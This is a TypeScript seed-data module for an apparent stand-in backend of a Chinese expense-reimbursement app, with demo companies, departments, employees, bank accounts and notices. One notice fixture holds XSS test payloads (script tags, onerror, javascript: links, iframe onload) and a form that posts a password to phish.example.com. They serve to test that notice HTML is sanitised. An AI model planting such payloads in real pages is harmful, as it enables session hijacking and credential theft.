// Demo data of the stand-in: one group of companies with legal entities,
// a department tree and employees. Every server starts from a fresh copy
// (`createSeed`), so a test may change records freely.
import { randomBytes, scryptSync, timingSafeEqual } from 'node:crypto'

export interface Enterprise {
  id: string
  enterpriseCode: string
  enterpriseName: string
  /** Billing information of the company (税号, 地址电话, 开户行及账号). */
  taxNumber: string
  address: string
  phone: string
  depositBank: string
  bankAccount: string
}

export interface Org {
  id: string
  parentId: string
  orgCode: string
  orgName: string
  /** Legal entities the department may charge, the first being its default. */
  enterpriseIds: string[]
}

export interface SeedUser {
  id: string
  account: string
  userCode: string
  nickName: string
  realName: string
  sex: '0' | '1'
  sexName: '男' | '女'
  email: string
  mobile: string
  orgId: string
  orgName: string
  orgCode: string
  enterpriseId: string
  enterpriseName: string
  enterpriseCode: string
  /** Departments whose costs the user may bear (the own department first). */
  costOrgIds: string[]
  /** "all" grants every permission code; "basic" the few of a plain employee. */
  role: 'all' | 'basic' | 'approver'
  status: '0' | '1'
  /** scrypt hash "salt:hash" (hex); never leaves the stand-in. */
  passwordHash: string
}

export interface BankAccount {
  id: string
  userId: string
  bankName: string
  bankCode: string
  depositBank: string
  bankAccount: string
  linkNumber: string
  isDefault: '0' | '1'
  status: '0' | '1'
  statusName: '正常' | '停用'
}

export interface Notice {
  id: string
  noticeTitle: string
  /** HTML text of the notice (answered Base64-encoded). */
  html: string
  /** "2" published, "1" draft. */
  noticeStatus: '1' | '2'
  createName: string
  /** Name of the person who published it. */
  releaseName: string
  releaseTime: string
  createTime: string
  files: NoticeFile[]
}

export interface NoticeFile {
  id: string
  noticeId: string
  fileName: string
  fileUrl: string
  fileSize: number
  createDate: string
}

export interface Seed {
  groupName: string
  enterprises: Enterprise[]
  orgs: Org[]
  users: SeedUser[]
  banks: BankAccount[]
  notices: Notice[]
  /** Tasks waiting for approval, by approver id (the approvals module may replace this). */
  waitApproveCount: Record<string, number>
}

/** The demo accounts' password; a setting so no real deployment inherits it. */
export function demoPassword(): string {
  return process.env.PELLIX_DEMO_PASSWORD || 'pellix123'
}

export function hashPassword(password: string): string {
  const salt = randomBytes(16)
  return salt.toString('hex') + ':' + scryptSync(password, salt, 32).toString('hex')
}

export function verifyPassword(password: string, stored: string): boolean {
  const [saltHex, hashHex] = stored.split(':')
  if (!saltHex || !hashHex) return false
  const expected = Buffer.from(hashHex, 'hex')
  const actual = scryptSync(password, Buffer.from(saltHex, 'hex'), expected.length)
  return timingSafeEqual(actual, expected)
}

export const GROUP_NAME = '华衡控股集团'

const ENTERPRISES: Enterprise[] = [
  { id: '1301000000000000001', enterpriseCode: 'HH001', enterpriseName: '华衡控股集团有限公司', taxNumber: '91310000MA1FL0AB2X', address: '上海市浦东新区世纪大道100号', phone: '021-58880001', depositBank: '中国工商银行上海世纪大道支行', bankAccount: '1001244309000012345' },
  { id: '1301000000000000002', enterpriseCode: 'HH002', enterpriseName: '华衡科技(上海)有限公司', taxNumber: '91310115MA1K3CD45Y', address: '上海市徐汇区漕溪北路88号', phone: '021-64270002', depositBank: '招商银行上海徐家汇支行', bankAccount: '121908765410001' },
  { id: '1301000000000000003', enterpriseCode: 'HH003', enterpriseName: '华衡贸易(深圳)有限公司', taxNumber: '91440300MA5EXY678Z', address: '深圳市南山区科技园南区高新南一道9号', phone: '0755-86660003', depositBank: '中国建设银行深圳科技园支行', bankAccount: '44250100003200001234' },
  { id: '1301000000000000004', enterpriseCode: 'HH004', enterpriseName: '华衡物流(成都)有限公司', taxNumber: '91510100MA6C9EF01W', address: '成都市高新区天府大道中段666号', phone: '028-85550004', depositBank: '中国银行成都高新支行', bankAccount: '128956781234' },
]

const E1 = ENTERPRISES[0].id
const E2 = ENTERPRISES[1].id
const E3 = ENTERPRISES[2].id
const E4 = ENTERPRISES[3].id

const ORGS: Org[] = [
  { id: '1302000000000000001', parentId: '0', orgCode: 'ZB', orgName: '集团总部', enterpriseIds: [E1] },
  { id: '1302000000000000002', parentId: '1302000000000000001', orgCode: 'ZB-CW', orgName: '财务部', enterpriseIds: [E1, E2] },
  { id: '1302000000000000003', parentId: '1302000000000000001', orgCode: 'ZB-RL', orgName: '人力资源部', enterpriseIds: [E1] },
  { id: '1302000000000000004', parentId: '1302000000000000001', orgCode: 'ZB-XZ', orgName: '行政部', enterpriseIds: [E1] },
  { id: '1302000000000000005', parentId: '0', orgCode: 'KJ', orgName: '科技公司', enterpriseIds: [E2] },
  { id: '1302000000000000006', parentId: '1302000000000000005', orgCode: 'KJ-YF', orgName: '研发中心', enterpriseIds: [E2, E1] },
  { id: '1302000000000000007', parentId: '1302000000000000006', orgCode: 'KJ-YF-QD', orgName: '前端开发组', enterpriseIds: [E2] },
  { id: '1302000000000000008', parentId: '1302000000000000005', orgCode: 'KJ-CP', orgName: '产品部', enterpriseIds: [E2] },
  { id: '1302000000000000009', parentId: '0', orgCode: 'MY', orgName: '贸易公司', enterpriseIds: [E3] },
  { id: '1302000000000000010', parentId: '1302000000000000009', orgCode: 'MY-XS', orgName: '华南销售部', enterpriseIds: [E3, E1] },
  { id: '1302000000000000011', parentId: '0', orgCode: 'WL', orgName: '物流公司', enterpriseIds: [E4] },
  { id: '1302000000000000012', parentId: '1302000000000000011', orgCode: 'WL-YY', orgName: '西南运营部', enterpriseIds: [E4] },
]

type UserSketch = [id: string, account: string, nickName: string, sex: '0' | '1', orgIndex: number, mobile: string, role: SeedUser['role'], extraCostOrgs: number[]]

const USERS: UserSketch[] = [
  ['1123598821738675201', 'zhangsan', '张三', '0', 1, '13800138001', 'all', [5, 0]],
  ['1123598821738675202', 'lisi', '李四', '1', 6, '13800138002', 'basic', []],
  ['1123598821738675203', 'wangwu', '王五', '0', 5, '13800138003', 'approver', [6, 7]],
  ['1123598821738675204', 'zhaoliu', '赵六', '1', 2, '13800138004', 'approver', []],
  ['1123598821738675205', 'sunqi', '孙七', '0', 9, '13800138005', 'basic', [8]],
  ['1123598821738675206', 'zhouba', '周八', '1', 3, '13800138006', 'basic', []],
  ['1123598821738675207', 'wujiu', '吴九', '0', 11, '13800138007', 'basic', [10]],
  ['1123598821738675208', 'zhengshi', '郑十', '1', 7, '13800138008', 'basic', []],
  ['1123598821738675209', 'chenjing', '陈静', '1', 1, '13800138009', 'approver', [0]],
  ['1123598821738675210', 'liuyang', '刘洋', '0', 6, '13800138010', 'basic', [5]],
]

let passwordHashCache: { password: string; hash: string } | null = null

function demoHash(): string {
  const password = demoPassword()
  if (!passwordHashCache || passwordHashCache.password !== password) {
    passwordHashCache = { password, hash: hashPassword(password) }
  }
  return passwordHashCache.hash
}

function buildUsers(): SeedUser[] {
  const hash = demoHash()
  return USERS.map(([id, account, nickName, sex, orgIndex, mobile, role, extra], i) => {
    const org = ORGS[orgIndex]
    const ent = ENTERPRISES.find((e) => e.id === org.enterpriseIds[0])!
    return {
      id,
      account,
      userCode: 'HH' + String(10001 + i),
      nickName,
      realName: nickName,
      sex,
      sexName: sex === '0' ? '男' : '女',
      email: `${account}@huaheng.example.com`,
      mobile,
      orgId: org.id,
      orgName: org.orgName,
      orgCode: org.orgCode,
      enterpriseId: ent.id,
      enterpriseName: ent.enterpriseName,
      enterpriseCode: ent.enterpriseCode,
      costOrgIds: [org.id, ...extra.map((k) => ORGS[k].id)],
      role,
      status: '0',
      passwordHash: hash,
    }
  })
}

const BANKS: BankAccount[] = [
  { id: '1303000000000000001', userId: '1123598821738675201', bankName: '中国工商银行', bankCode: 'ICBC', depositBank: '中国工商银行上海陆家嘴支行', bankAccount: '6222021001234567890', linkNumber: '102290012345', isDefault: '1', status: '0', statusName: '正常' },
  { id: '1303000000000000002', userId: '1123598821738675201', bankName: '招商银行', bankCode: 'CMB', depositBank: '招商银行上海张江支行', bankAccount: '6225881234567890', linkNumber: '308290003456', isDefault: '0', status: '0', statusName: '正常' },
  { id: '1303000000000000003', userId: '1123598821738675201', bankName: '中国建设银行', bankCode: 'CCB', depositBank: '中国建设银行上海浦东分行', bankAccount: '6217001234567890123', linkNumber: '105290036789', isDefault: '0', status: '1', statusName: '停用' },
  { id: '1303000000000000004', userId: '1123598821738675202', bankName: '中国银行', bankCode: 'BOC', depositBank: '中国银行上海漕河泾支行', bankAccount: '6216601234567890', linkNumber: '104290045678', isDefault: '1', status: '0', statusName: '正常' },
  { id: '1303000000000000005', userId: '1123598821738675203', bankName: '交通银行', bankCode: 'BCM', depositBank: '交通银行上海徐汇支行', bankAccount: '6222601234567890123', linkNumber: '301290050123', isDefault: '1', status: '0', statusName: '正常' },
  { id: '1303000000000000006', userId: '1123598821738675205', bankName: '中国农业银行', bankCode: 'ABC', depositBank: '中国农业银行深圳南山支行', bankAccount: '6228481234567890123', linkNumber: '103584012345', isDefault: '1', status: '0', statusName: '正常' },
]

const PHISHING_NOTICE = [
  '<p style="color:#c00;position:fixed;top:0;left:0;font-weight:bold">近期出现仿冒财务部的报销邮件，请勿点击其中的链接。</p>',
  '<script>window.parent.hijacked = true</script>',
  '<p>仿冒邮件示例：<img src="x" onerror="window.parent.hijacked = true" alt="邮件截图"></p>',
  '<p><a href="javascript:window.parent.hijacked = true">点此领取报销补贴</a></p>',
  '<iframe src="about:blank" onload="window.parent.hijacked = true"></iframe>',
  '<form action="https://phish.example.com/login"><input name="password" placeholder="密码"></form>',
  '<p onclick="window.parent.hijacked = true">如有疑问，请查阅<a href="https://www.example.com/security">集团信息安全指引</a>。</p>',
].join('')

const NOTICE_PUBLISHERS = ['陈静', '赵六', '陈静', '赵六']

const NOTICE_TITLES: Array<[title: string, date: string, body: string]> = [
  ['关于2024年度差旅费报销标准调整的通知', '2024-12-20 09:30:00', '<p>各部门：</p><p>自2025年1月1日起，国内出差住宿标准调整为：一线城市每晚不超过<strong>600元</strong>，其他城市每晚不超过<strong>450元</strong>。</p><p>请各位同事遵照执行。</p>'],
  ['年终费用报销截止时间提醒', '2024-12-15 14:00:00', '<p>2024年度费用报销单据请于<strong>12月25日</strong>前提交审批，逾期将计入下一年度。</p>'],
  ['电子发票查验功能上线公告', '2024-11-28 10:15:00', '<p>系统已上线增值税发票查验功能，上传发票后可在发票夹中点击"查验"。</p><ul><li>支持增值税专用发票</li><li>支持增值税普通发票</li></ul>'],
  ['关于规范借款还款流程的通知', '2024-11-10 16:45:00', '<p>借款人应在借款到期后30日内完成还款或报销冲抵。</p>'],
  ['国庆节假期安排及值班表', '2024-09-25 11:00:00', '<p>10月1日至7日放假调休，共7天。值班安排见附件。</p>'],
  ['财务共享中心办公地点变更通知', '2024-09-02 09:00:00', '<p>财务共享中心自9月9日起迁至总部大楼12层。</p>'],
  ['发票丢失处理办法', '2024-08-18 15:20:00', '<p>发票丢失的，应取得开票方加盖发票专用章的记账联复印件。</p>'],
  ['移动报销客户端1.6版本更新说明', '2024-08-01 10:00:00', '<p>本次更新：</p><ol><li>新增差旅快速报销</li><li>优化发票识别速度</li></ol>'],
  ['关于开展费用报销合规检查的通知', '2024-07-15 08:30:00', '<p>集团审计部将于7月下旬开展费用报销合规抽查。</p>'],
  ['业务招待费管理规定(修订)', '2024-06-30 17:00:00', '<p>业务招待应事前申请，人均标准不超过300元。</p>'],
  ['端午节放假通知', '2024-06-05 09:10:00', '<p>6月10日放假一天。</p>'],
  ['预算管理系统切换说明', '2024-05-20 13:30:00', '<p>自6月起费用报销将实时校验部门预算余额。</p>'],
  // Pasted from a mail: markup that must never run in the app.
  ['关于防范仿冒报销邮件的安全提示', '2024-04-28 16:20:00', PHISHING_NOTICE],
]

function buildNotices(): Notice[] {
  const published = NOTICE_TITLES.map(([noticeTitle, date, html], i): Notice => {
    const id = String(1304000000000000001n + BigInt(i))
    const files: NoticeFile[] =
      i === 0
        ? [{ id: '1305000000000000001', noticeId: id, fileName: '差旅费报销标准.pdf', fileUrl: 'upload/notice/差旅费报销标准.pdf', fileSize: 1024, createDate: date }]
        : i === 4
          ? [{ id: '1305000000000000002', noticeId: id, fileName: '值班表.png', fileUrl: 'upload/notice/值班表.png', fileSize: 68, createDate: date }]
          : html === PHISHING_NOTICE
            ? [{ id: '1305000000000000003', noticeId: id, fileName: '仿冒邮件示例.png', fileUrl: 'upload/notice/仿冒邮件示例_20240428.png', fileSize: 68, createDate: date }]
            : []
    return { id, noticeTitle, html, noticeStatus: '2', createName: '财务部', releaseName: NOTICE_PUBLISHERS[i % NOTICE_PUBLISHERS.length], releaseTime: date, createTime: date, files }
  })
  const draft: Notice = { id: '1304000000000000099', noticeTitle: '(草稿)2025年预算编制说明', html: '<p>草稿</p>', noticeStatus: '1', createName: '财务部', releaseName: '', releaseTime: '', createTime: '2024-12-22 10:00:00', files: [] }
  return [...published, draft]
}

export function createSeed(): Seed {
  return {
    groupName: GROUP_NAME,
    enterprises: structuredClone(ENTERPRISES),
    orgs: structuredClone(ORGS),
    users: buildUsers(),
    banks: structuredClone(BANKS),
    notices: buildNotices(),
    waitApproveCount: { '1123598821738675201': 3, '1123598821738675203': 5, '1123598821738675209': 1 },
  }
}

/** The demo account with every permission, and one with few. */
export const DEMO_ACCOUNT = 'zhangsan'
export const PLAIN_ACCOUNT = 'lisi'
